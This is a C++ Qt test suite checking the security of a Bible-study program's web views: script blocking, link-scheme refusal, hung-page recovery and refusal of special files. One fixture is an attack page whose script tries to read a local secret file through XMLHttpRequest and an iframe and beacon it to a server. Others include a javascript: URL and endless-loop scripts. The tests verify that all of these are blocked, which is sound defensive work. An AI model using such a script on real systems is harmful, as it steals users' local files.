// The web views' guard: local pages run no script (but the program's own pages that need one),
// read no local file from a script and reach no web server, also when shown from memory; web
// pages run theirs; an address that would run something is never loaded; a link leaves the
// program only by http, https or mailto; a page that hangs leaves the other windows shown.
#include "core/library/eusebius.h"
#include "core/text/safe_html.h"
#include "ui/display/messages.h"
#include "core/dictionaries/english/isbe_fausset.h"
#include "core/shell/notes.h"
#include "ui/concordance/frmConcord.h"
#include "ui/dictionaries/frmISBE.h"
#include "ui/display/frmDocument.h"
#include "ui/library/frmHE.h"
#include "ui/platform/webbrowser.h"
#include "ui/shell/frmAbout.h"
#include "ui/shell/frmBrowser.h"
#include "ui/shell/frmEditeur.h"
#include "ui/shell/frmMain.h"
#include "ui/shell/frmNP.h"
#include "ui/shell/questions.h"
#include "ui/platform/appdata.h"
#include "ui/platform/local_pages.h"
#include "ui/platform/shell.h"
#include "ui/platform/text.h"
#include "ui/platform/webbrowser.h"
#include "ui/platform/webview.h"
#include "ui/shell/forms.h"
#include "local_web_server.h"
#include "ui_test_main.h"
#include "web_test_helpers.h"

#include <QComboBox>
#include <QPlainTextEdit>
#include <QDesktopServices>
#include <QLineEdit>
#include <QPushButton>
#include <QToolButton>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QWebEngineSettings>
#include <QTest>
#include <algorithm>
#include <filesystem>
#include <fstream>
#include <sys/stat.h>

using namespace orvanel;
using namespace orvanel::ui;

using webtest::writeBytes;

const std::filesystem::path kData = std::filesystem::path(ORVANEL_FIXTURES_DIR) / ".." / ".." / "data";

namespace {

using webtest::clickElement;

// Two views side by side, the second showing a page of its own: the views of local pages share
// one page process, so a page of the first that hangs it blanks the second.
struct TwoViews {
    WebView first, second;
    explicit TwoViews(const QString& secondPage) {
        for (WebView* view : {&first, &second}) {
            view->resize(400, 300);
            view->show();
        }
        first.move(0, 0);
        second.move(450, 0);
        second.load(QUrl::fromLocalFile(secondPage));
    }
};

}  // namespace

class WebSecurityTest : public QObject {
    Q_OBJECT

private slots:
    // A page that reads a local file and sends it to a web server, from a script and through
    // a picture.
    void localPagesReadNoFileAndReachNoServer() {
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        server.serve("/page.htm", "<html><head><title>web</title></head><body>w"
                                  "<script>document.title = 'web script';</script></body></html>");
        QTemporaryDir data, user;
        writeBytes(data.filePath("tools/secret.txt"), "secret");
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));
        const std::string host = server.url("").toString().toStdString();
        const std::string attack =
            "<html><head><title>t</title></head><body>page<img src='" + host + "/picture'><script>"
            "document.title = 'ran';"
            "try { var x = new XMLHttpRequest(); x.open('GET', '" +
            QUrl::fromLocalFile(data.filePath("tools/secret.txt")).toString().toStdString() +
            "', false); x.send(); document.title = 'read ' + x.responseText; }"
            "catch (e) { document.title = 'refused'; }"
            "var f = document.createElement('iframe'); f.src = '" +
            QUrl::fromLocalFile(data.filePath("tools/secret.txt")).toString().toStdString() + "';"
            "f.onload = function () { try { document.title += ' frame ' + f.contentDocument.body.innerText; }"
            "                         catch (e) { document.title += ' frame refused'; } };"
            "document.body.appendChild(f);"
            "new Image().src = '" + host + "/beacon?d=' + encodeURIComponent(document.title);"
            "fetch('" + host + "/fetch').catch(function () {});</script></body></html>";
        WebView view;
        view.resize(400, 300);
        view.show();
        QSignalSpy loaded(&view, &QWebEngineView::loadFinished);

        // A page of the data folder runs no script at all.
        writeBytes(data.filePath("modules/page.htm"), attack);
        view.load(QUrl::fromLocalFile(data.filePath("modules/page.htm")));
        QVERIFY(loaded.wait(20000));
        QCOMPARE(webtest::title(&view), QString("t"));
        QVERIFY(!pageMayRunScripts(QUrl::fromLocalFile(data.filePath("modules/page.htm"))));

        // Data HTML copied to the scratch page (as the word-study and apparatus windows do) runs
        // no script either.
        const QString scratch = user.filePath("modules/TC/temp.htm");
        writeBytes(scratch, attack);
        view.load(QUrl::fromLocalFile(scratch));
        QVERIFY(loaded.wait(20000));
        QCOMPARE(webtest::title(&view), QString("t"));

        // A page the program declares as its own (the parallel-reading pages need their script)
        // runs its scripts, yet reads no local file, asked for or framed; rewritten with anything
        // else, the file runs none again.
        allowScriptsInPage(scratch);
        view.load(QUrl::fromLocalFile(scratch));
        QVERIFY(loaded.wait(20000));
        QTRY_VERIFY(webtest::title(&view).startsWith("refused frame"));
        writeBytes(scratch, attack + " ");
        QVERIFY(!pageMayRunScripts(QUrl::fromLocalFile(scratch)));
        QVERIFY2(!webtest::title(&view).contains("secret"), qPrintable(webtest::title(&view)));

        // A web page runs its scripts.
        view.load(server.url("/page.htm"));
        QVERIFY(loaded.wait(20000));
        QTRY_COMPARE(webtest::title(&view), QString("web script"));
        // Of all that, the server saw the web page only (and its icon).
        QTest::qWait(500);
        QStringList asked = server.requests();
        asked.removeAll("/favicon.ico");
        QCOMPARE(asked, QStringList{"/page.htm"});

        // An address that would run something is never loaded, from wherever it comes.
        WebBrowser browser;
        browser.resize(400, 300);
        browser.show();
        QSignalSpy shown(browser.webView(), &QWebEngineView::loadFinished);
        browser.Navigate(QStringLiteral("javascript:document.title='js'"));
        QVERIFY(shown.wait(20000));
        QVERIFY(webtest::loadedText(browser.webView()).contains("n'est pas affichée"));
        QCOMPARE(webtest::title(browser.webView()), QString());
        setDataFolder({});
    }

    // Links to other schemes, clicked in a data page and in a note, reach neither the desktop's
    // opener nor the web engine: each is refused with a message. A mail address goes to the
    // mail program.
    void linksLeaveOnlyByWebAndMail() {
        RecordingOpener opener;
        const QStringList schemes{"smb", "ssh", "xyzzy", "mailto"};
        for (const QString& scheme : schemes) QDesktopServices::setUrlHandler(scheme, &opener, "open");
        QStringList refusals;
        const AddressRefusalHook previous = setAddressRefusalHook([&](const QString& m) { refusals << m; });

        QTemporaryDir data, user;
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));
        const std::string links = "<html><body><p>liens</p>"
                                  "<p><a id=smb href='smb://serveur/partage'>smb</a></p>"
                                  "<p><a id=ssh href='ssh://hote/dossier'>ssh</a></p>"
                                  "<p><a id=made href='xyzzy:truc'>xyzzy</a></p>"
                                  "<p><a id=blank href='smb://serveur/autre' target=_blank>fen&ecirc;tre</a></p>"
                                  "<p><a id=mail href='mailto:lecteur@example.org'>courrier</a></p></body></html>";
        writeBytes(data.filePath("modules/liens.htm"), links);
        writeBytes(user.filePath("modules/NP/note.htm"), safeHtml(links));
        for (const QString& page : {data.filePath("modules/liens.htm"), user.filePath("modules/NP/note.htm")}) {
            opener.opened.clear();
            refusals.clear();
            WebView view;
            view.resize(400, 400);
            view.show();
            QVERIFY(QTest::qWaitForWindowExposed(&view));
            view.load(QUrl::fromLocalFile(page));
            QVERIFY(webtest::loadedText(&view).contains("liens"));
            for (const char* id : {"smb", "ssh", "made", "blank", "mail"}) clickElement(&view, id);
            QTRY_COMPARE(opener.opened, QList<QUrl>{QUrl("mailto:lecteur@example.org")});
            QTRY_COMPARE(refusals.size(), 4);
            QTest::qWait(500);
            QCOMPARE(opener.opened.size(), 1);
            for (const char* shown : {"smb://serveur/partage", "ssh://hote/dossier", "xyzzy:truc", "smb://serveur/autre"})
                QVERIFY2(refusals.filter(shown).size() == 1 && refusals.filter(shown)[0].contains("n'est pas ouverte"),
                         qPrintable(refusals.join('\n')));
            // The page stays where it was.
            QCOMPARE(shownFileAddress(view.url()), QUrl::fromLocalFile(page));
        }
        setAddressRefusalHook(previous);
        for (const QString& scheme : schemes) QDesktopServices::unsetUrlHandler(scheme);
        setDataFolder({});
    }

    // A data page's endless loop never runs; a program page that hangs is ended and says so, and
    // a second window, whose page shares its page process, still shows its page.
    void aHungPageBlanksNoOtherWindow() {
        QTemporaryDir data, user;
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));
        const std::string loop = "<html><body><p>boucle</p><script>while (true) {}</script></body></html>";
        writeBytes(data.filePath("modules/boucle.htm"), loop);
        writeBytes(data.filePath("modules/autre.htm"), "<html><body><p>autre page</p></body></html>");
        WebView first, second;
        for (WebView* view : {&first, &second}) {
            view->resize(400, 300);
            view->show();
            QVERIFY(QTest::qWaitForWindowExposed(view));
        }
        first.move(0, 0);
        second.move(450, 0);
        second.load(QUrl::fromLocalFile(data.filePath("modules/autre.htm")));
        QVERIFY(webtest::loadedText(&second).contains("autre page"));

        first.load(QUrl::fromLocalFile(data.filePath("modules/boucle.htm")));
        const QString looped = webtest::loadedText(&first);
        QVERIFY2(looped.contains("boucle"),
                 qPrintable(looped + " | " + webtest::evaluate(&first, "document.readyState").toString() + " | " +
                            first.url().toString() + " | " +
                            QString::number(first.settings()->testAttribute(QWebEngineSettings::JavascriptEnabled))));
        QVERIFY(webtest::loadedText(&second).contains("autre page"));

        const int previous = setHungPageTimeout(2000);
        const QString scratch = user.filePath("modules/TC/temp.htm");
        writeBytes(scratch, "<html><body><p>programme</p><script>setTimeout(function () { while (true) {} }, 200);"
                            "</script></body></html>");
        allowScriptsInPage(scratch);
        first.load(QUrl::fromLocalFile(scratch));
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(&first).contains("ne r\u00E9pondait plus"), 60000);
        // The view that shared the ended page process shows its page again.
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(&second).contains("autre page"), 30000);
        setHungPageTimeout(previous);
        setDataFolder({});
    }

    // With a user layer that takes no writing, a window's page is shown from memory: its
    // picture from the web reaches no server, its script does not run, and the program says
    // once that nothing can be saved.
    void readOnlyUserLayerShowsPagesAndReachesNoServer() {
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        QList<MessageRequest> messages;
        const MessageHook previous = setMessageHook([&](const MessageRequest& m) { messages << m; });
        QTemporaryDir data, user;
        writeBytes(data.filePath("modules/HE/HE.HTM"),
                   "<HTML><BODY>\r\n<font color = #008000><I>2018, Eccl Hist, 1, 1, 1, </I></font>\r\n"
                   "texte lu <img src='" + server.url("/x").toString().toStdString() + "'>"
                   "<script>document.title = 'ran';</script>\r\n</BODY></HTML>\r\n");
        // The user layer's "modules" is a file: nothing can be written under it.
        writeBytes(user.filePath("modules"), "not a folder");
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));

        frmHE* w = Forms::get<frmHE>();
        w->show();
        WebView* view = w->ctlRecherche->webView();
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(view).contains("texte lu"), 20000);
        w->btnChercher_Click();
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(view).contains("texte lu"), 20000);
        QTest::qWait(1000);
        QCOMPARE(webtest::title(view), QString());
        QCOMPARE(server.requests(), QStringList());
        QCOMPARE(messages.size(), 1);
        QVERIFY2(messages[0].text.contains("n'accepte pas l'\u00E9criture"), qPrintable(messages[0].text));
        Forms::unloadAll();

        // A chapter is read all the same, and nothing more is said of the user layer.
        writeBytes(user.filePath("tools"), "not a folder");
        setDataFolder(DataFolder(kData, user.path().toStdString()));
        frmMain* main = Forms::frmMain();
        main->resize(1000, 700);
        main->show();
        main->cboVersions->setEditText("LSG");
        main->cboLivre->setEditText(QString::fromUtf8("Gen\u00E8se"));
        main->cboChapitre->setEditText("1");
        main->cboverset->setEditText("1");
        main->btnGo_Click();
        const auto docs = main->findChildren<frmDocument*>();
        QCOMPARE(docs.size(), 1);
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(docs[0]->ctlDoc->webView()).contains("commencement"), 20000);
        QTest::qWait(200);
        QCOMPARE(std::count_if(messages.begin(), messages.end(),
                               [](const MessageRequest& m) { return m.text.contains("n'accepte pas"); }),
                 1);
        Forms::unloadAll();
        setMessageHook(previous);
        setDataFolder({});
    }

    // A page that asks to be printed and loops afterwards is watched as any other: it is ended,
    // and the window beside it shows its page again.
    void aPageThatLoopsAfterPrintingBlanksNoOtherWindow() {
        QTemporaryDir data, user;
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));
        writeBytes(data.filePath("modules/autre.htm"), "<html><body><p>autre page</p></body></html>");
        TwoViews views(data.filePath("modules/autre.htm"));
        QVERIFY(webtest::loadedText(&views.second).contains("autre page"));
        int asked = 0;
        connect(&views.first, &WebView::printAsked, this, [&asked] { ++asked; });
        const int previous = setHungPageTimeout(2000);
        const QString scratch = user.filePath("modules/TC/temp.htm");
        writeBytes(scratch, "<html><body><p>lecture</p><script>window.print();"
                            "setTimeout(function () { while (true) {} }, 300);</script></body></html>");
        allowScriptsInPage(scratch);
        views.first.load(QUrl::fromLocalFile(scratch));
        QTRY_COMPARE_WITH_TIMEOUT(asked, 1, 20000);
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(&views.first).contains("ne r\u00E9pondait plus"), 60000);
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(&views.second).contains("autre page"), 30000);
        setHungPageTimeout(previous);
        setDataFolder({});
    }

    // "Imprimer" of the concordance window on a web page reached by a link: the print copy runs
    // none of the page's scripts (nothing of the web runs as a local page), the program prints
    // it, and the window beside keeps its page.
    void theConcordancePrintCopyRunsNoScript() {
        webtest::LocalWebServer server;
        QVERIFY(server.listening());
        server.serve("/page.htm", "<html><head><title>web</title></head><body><p>page du web</p><script>"
                                  "document.body.insertAdjacentHTML('beforeend', '<p>script en ' + location.protocol + '</p>');"
                                  "if (location.protocol != 'http:') setTimeout(function () { while (true) {} }, 300);"
                                  "</script></body></html>");
        QTemporaryDir user;
        setDataFolder(DataFolder(kData, user.path().toStdString()));
        writeBytes(user.filePath("modules/autre.htm"), "<html><body><p>autre page</p></body></html>");
        TwoViews views(user.filePath("modules/autre.htm"));
        QVERIFY(webtest::loadedText(&views.second).contains("autre page"));
        const int previous = setHungPageTimeout(2000);

        frmConcord* w = frmConcord::openOn(server.url("/page.htm").toString());
        QVERIFY(QTest::qWaitForWindowExposed(w));
        WebView* view = w->ctlResultat->webView();
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(view).contains("script en http:"), 60000);
        int printed = 0;
        w->printRequested = [&printed] { ++printed; };
        QTest::mouseClick(w->Command6, Qt::LeftButton);
        QTRY_COMPARE_WITH_TIMEOUT(printed, 1, 20000);
        const QString copy = webtest::loadedText(view);
        QVERIFY2(copy.contains("page du web") && !copy.contains("script en file:") &&
                     !copy.contains("script en data:"),
                 qPrintable(copy));
        QVERIFY(!view->settings()->testAttribute(QWebEngineSettings::JavascriptEnabled));
        QTest::qWait(4000);
        QVERIFY(webtest::loadedText(&views.second).contains("autre page"));
        QVERIFY(!webtest::loadedText(view).contains("ne r\u00E9pondait plus"));
        QCOMPARE(printed, 1);
        Forms::unloadAll();
        setHungPageTimeout(previous);
        setDataFolder({});
    }

    // A fifo and a link to /dev/zero, loaded by every kind of load of the web engine: as the
    // page, as its pictures, style sheet and frame, and by a clicked link. Each is refused with
    // the data folder's message; the page around them shows; nothing waits on them.
    void unreadableLocalFilesAreNeverOpenedByTheEngine() {
        QTemporaryDir data, user;
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));
        std::filesystem::create_directories(data.filePath("modules").toStdString());
        QCOMPARE(::mkfifo(data.filePath("modules/fifo.htm").toLocal8Bit().constData(), 0644), 0);
        std::filesystem::create_symlink("/dev/zero", data.filePath("modules/zero.htm").toStdString());
        writeBytes(data.filePath("modules/page.htm"),
                   "<html><head><link rel=stylesheet href=fifo.htm></head><body><p>page des liens</p>"
                   "<img src=fifo.htm><img src=zero.htm><iframe src=fifo.htm></iframe><iframe src=zero.htm></iframe>"
                   "<p><a id=fifo href=fifo.htm>fifo</a></p><p><a id=zero href=zero.htm>zero</a></p></body></html>");
        WebView view;
        view.resize(500, 500);
        view.show();
        QVERIFY(QTest::qWaitForWindowExposed(&view));
        for (const char* file : {"fifo.htm", "zero.htm"}) {
            view.load(QUrl::fromLocalFile(data.filePath(QStringLiteral("modules/") + file)));
            QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(&view).contains(QLatin1String(file)), 20000);
            QVERIFY2(webtest::loadedText(&view).contains("n'est pas un fichier ordinaire"), qPrintable(webtest::loadedText(&view)));
        }
        for (const char* link : {"fifo", "zero"}) {
            view.load(QUrl::fromLocalFile(data.filePath("modules/page.htm")));
            QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(&view).contains("page des liens"), 20000);
            clickElement(&view, link);
            QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(&view).contains(QStringLiteral("%1.htm").arg(link)), 20000);
            QVERIFY2(webtest::loadedText(&view).contains("n'est pas un fichier ordinaire"), qPrintable(webtest::loadedText(&view)));
        }
        // The about box of a data folder whose page is a fifo says so.
        std::filesystem::rename(data.filePath("modules/fifo.htm").toStdString(),
                                data.filePath("modules/about.htm").toStdString());
        frmAbout* about = Forms::get<frmAbout>();
        about->show();
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(about->ctlWeb).contains("n'est pas un fichier ordinaire"), 20000);
        Forms::unloadAll();
        setDataFolder({});
    }

    // A user layer that takes no writing: a personal note, and the ISBE article looked up, are
    // shown from memory; never the page an earlier look-up left in the data layer.
    void readOnlyUserLayerShowsNotesAndFreshArticles() {
        QList<MessageRequest> messages;
        const MessageHook previous = setMessageHook([&](const MessageRequest& m) { messages << m; });
        QTemporaryDir user;
        setDataFolder(DataFolder(kData, user.path().toStdString()));
        const NoteFile note = noteFileName("Gen\xE8se", "1", "1");
        QVERIFY(note.ok());
        QVERIFY(dataFolder().writeWhole(note.path, "Ma note sur la cr\xE9" "ation"));
        // Nothing more can be written under the user layer's tools.
        writeBytes(user.filePath("tools"), "not a folder");
        frmMain* main = Forms::frmMain();
        main->resize(1000, 700);
        main->show();
        main->cboVersions->setEditText("LSG");
        main->cboLivre->setEditText(QString::fromUtf8("Gen\u00E8se"));
        main->cboChapitre->setEditText("1");
        main->cboverset->setEditText("1");
        main->mnuNPV_Click();
        frmNP* viewer = Forms::get<frmNP>();
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(viewer->web).contains(QString::fromUtf8("Ma note sur la cr\u00E9ation")), 20000);
        // The editor's preview too.
        frmEditeur* editor = Forms::get<frmEditeur>();
        editor->show();
        editor->txtNote->setFocus();
        QTest::keyClicks(editor->txtNote, QStringLiteral("Apercu de la note"));
        QTest::mouseClick(editor->Command2, Qt::LeftButton);
        WebView* preview = Forms::get<frmBrowser>()->brwWebBrowser->webView();
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(preview).contains(QStringLiteral("Apercu de la note")), 20000);
        for (const MessageRequest& m : messages) QVERIFY2(!m.text.contains("n'a pas pu"), qPrintable(m.text));
        // The preview's text is let go unsaved.
        const QuestionHook asked = setQuestionHook([](const QuestionRequest&) { return QMessageBox::No; });
        Forms::unloadAll();
        setQuestionHook(asked);
        setMessageHook(previous);
        setDataFolder({});
    }

    void failedArticleWriteShowsNoStalePage() {
        QList<MessageRequest> messages;
        const MessageHook previous = setMessageHook([&](const MessageRequest& m) { messages << m; });
        QTemporaryDir data, user;
        // An earlier look-up's page, in the data layer, and a user layer whose "modules" is a file.
        writeBytes(data.filePath("modules/TC/isbe.htm"), "<html><body><p>ancienne page</p></body></html>");
        writeBytes(data.filePath("modules/dictionnaires/isbe2.txt"), "ABRAHAM\r\nAbraham, p\xE8re des croyants.\r\n\r\n");
        writeBytes(user.filePath("modules"), "not a folder");
        setDataFolder(DataFolder(data.path().toStdString(), user.path().toStdString()));
        frmISBE* w = Forms::get<frmISBE>();
        w->show();
        QVERIFY(QTest::qWaitForWindowExposed(w));
        w->cboListe->setEditText(toQt(kIsbeListCaption));
        w->txtMot->setFocus();
        QTest::keyClicks(w->txtMot, "abraham");
        QTest::mouseClick(w->btnGo, Qt::LeftButton);
        QTRY_VERIFY_WITH_TIMEOUT(webtest::loadedText(w->web).contains("des croyants"), 20000);
        QVERIFY(!webtest::loadedText(w->web).contains("ancienne page"));
        Forms::unloadAll();
        setMessageHook(previous);
        setDataFolder({});
    }
};

ORVANEL_UI_TEST_MAIN(WebSecurityTest)
#include "web_security_test.moc"
